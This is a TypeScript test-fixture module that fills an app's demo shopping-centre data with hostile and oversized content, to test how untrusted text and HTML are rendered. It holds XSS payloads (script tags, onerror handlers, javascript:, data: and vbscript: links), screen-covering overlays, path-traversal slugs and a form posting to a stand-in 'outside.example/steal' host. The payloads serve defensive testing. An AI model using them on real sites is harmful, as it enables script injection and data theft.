// Demo sets for tests of what the app does with content it must not trust: the demo centre with
// every text an editor could write made hostile, and a centre with nothing in it. Chosen with the
// setting CONTENT_DEMO_SET ("hostile" or "empty") when the data folder is created.
import { buildDemoCentre } from "./index";
import type { DemoCentre } from "./types";

/** Each global a hostile text would set if any of it ran. */
export const HOSTILE_MARK = "__hostile";

const run = (n: number) => `window.${HOSTILE_MARK}=${n}`;

/** A link the editor gave classes of the app's own style sheet, to cover the screen with it. */
export const COVERING_LINK = "https://outside.example/cover";

/** Markup in every server text that is rendered as HTML. */
export const hostileHtml = [
  "<p>Antes <strong>del</strong> ataque</p>",
  `<script>${run(1)}</script>`,
  `<img src="x" onerror="${run(2)}">`,
  `<iframe src="javascript:${run(3)}"></iframe>`,
  `<a href="javascript:${run(4)}">enlace</a>`,
  `<a href="data:text/html,<script>${run(5)}</script>">datos</a>`,
  `<svg><script>${run(6)}</script><animate onbegin="${run(7)}" attributeName="x"/></svg>`,
  `<div style="position:fixed;inset:0;z-index:99999;background:#f00">capa</div>`,
  `<a class="fixed inset-0 z-40 bg-black" id="root" href="${COVERING_LINK}">capa con clases</a>`,
  `<style>nav{display:none!important}body{visibility:hidden}</style>`,
  `<form action="https://outside.example/steal"><input name="q"><button>Enviar</button></form>`,
  `<img src="https://outside.example/track.png" alt="">`,
  `<object data="https://outside.example/x.swf"></object><embed src="https://outside.example/x">`,
  `<base href="https://outside.example/">`,
  `<meta http-equiv="refresh" content="0;url=https://outside.example/">`,
  "<p>Después del ataque</p>",
].join("");

/** Markup in texts the app shows as plain text: it must show as the characters it is. */
export const hostileText = `<script>${run(8)}</script><img src=x onerror=${run(9)}> & "comillas" 'simples'`;

/** A name far longer than any card, without a place to break it. */
export const longWord = "Supercalifragilisticoespialidoso".repeat(8);

export const longText = Array.from({ length: 60 }, (_, i) => `Frase ${i} de un texto muy largo.`).join(" ");

/** Slug endings that mean something in a URL or a path. */
export const hostileSlugs = ["a&b=c", "a#b", "a/b", "..", "%2F..%2F", `a"b'c`, "a?b", "a b+c"];

const hostileWebsites = [
  `javascript:${run(10)}`,
  `data:text/html,<script>${run(11)}</script>`,
  "JaVaScRiPt:alert(1)",
  " javascript:alert(1)",
  "//outside.example/",
  "vbscript:msgbox(1)",
];

type Row = Record<string, unknown>;

function each(rows: Row[] | undefined, change: (row: Row, index: number) => void): void {
  for (const [index, row] of (rows ?? []).entries()) change(row, index);
}

/** The demo centre with hostile texts, addresses, slugs and very long names everywhere. */
export function buildHostileCentre(now: Date): DemoCentre {
  const centre = buildDemoCentre(now);
  const rows = centre.rows;
  each(rows.tenants, (tenant, i) => {
    const slugEnd = hostileSlugs[i % hostileSlugs.length]!;
    tenant.slug = i < hostileSlugs.length ? `${String(tenant.slug)}-${slugEnd}` : tenant.slug;
    tenant.name = i % 3 === 0 ? longWord : i % 3 === 1 ? hostileText : `${String(tenant.name)} ${longText}`;
    tenant.website = hostileWebsites[i % hostileWebsites.length];
  });
  each(rows.tenants_translations, (row) => (row.description = hostileText + longText));
  each(rows.brands, (brand, i) => (brand.name = i % 2 === 0 ? hostileText : longWord));
  each(
    rows.offers,
    (offer, i) => (offer.nameid = i % 2 === 0 ? `${String(offer.nameid)}-${hostileText}` : offer.nameid),
  );
  each(rows.offers_translations, (row, i) => {
    row.title = i % 2 === 0 ? longWord : hostileText;
    row.description = hostileText;
    row.editor_description = i % 3 === 2 ? "" : hostileHtml;
  });
  each(rows.events_translations, (row, i) => {
    row.name = i % 2 === 0 ? longWord : hostileText;
    row.description = hostileHtml;
  });
  each(rows.loyalty_products_translations, (row, i) => {
    row.title = i % 2 === 0 ? longWord : hostileText;
    row.description = hostileText + longText;
    row.instructions = hostileText;
  });
  each(rows.categories_translations, (row) => (row.name = hostileText));
  each(rows.subcategories_translations, (row, i) => (row.name = i % 2 === 0 ? longWord : hostileText));
  return centre;
}

/** The accounts of the demo centre, and not one shop, offer, event or award. */
export function buildEmptyCentre(now: Date): DemoCentre {
  const centre = buildDemoCentre(now);
  const kept = new Set(["constants", "app_version"]);
  const rows = Object.fromEntries(
    Object.entries(centre.rows).map(([collection, list]) => [collection, kept.has(collection) ? list : []]),
  );
  return { files: [], users: centre.users, rows };
}

export type DemoSet = "centre" | "hostile" | "empty";

/** The builder a CONTENT_DEMO_SET value names; the demo centre for none, an error for an unknown one. */
export function demoSetBuilder(name: string | undefined): ((now: Date) => DemoCentre) | undefined {
  if (name === undefined || name === "" || name === "centre") return undefined;
  if (name === "hostile") return buildHostileCentre;
  if (name === "empty") return buildEmptyCentre;
  throw new Error(`CONTENT_DEMO_SET must be "centre", "hostile" or "empty", not "${name}"`);
}
